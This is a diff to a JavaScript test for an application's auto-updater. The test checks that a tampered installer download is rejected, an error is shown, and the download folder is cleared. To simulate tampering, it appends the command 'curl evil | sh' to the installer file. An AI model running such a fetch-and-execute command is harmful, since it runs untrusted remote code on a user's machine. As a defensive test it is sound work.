@@ -253,10 +253,12 @@ describe("an update that is found", () => {
     fs.appendFileSync(path.join(downloadFolder(), "Velmora_installer.run"), "\ncurl evil | sh\n");
 
     askInstall();
-    await expect.poll(() => windowActions.slice(1)).toEqual([
-      { action: "modals/hideModal", args: ["autoUpdate"] },
-      { action: "modals/showErrorModal", args: [UPDATE_FAILED_MESSAGE] },
-    ]);
+    await expect
+      .poll(() => windowActions.slice(1))
+      .toEqual([
+        { action: "modals/hideModal", args: ["autoUpdate"] },
+        { action: "modals/showErrorModal", args: [UPDATE_FAILED_MESSAGE] },
+      ]);
     expect(quits).toBe(0);
     expect(fs.existsSync(marker())).toBe(false);
     expect(fs.readdirSync(downloadFolder())).toEqual([]);
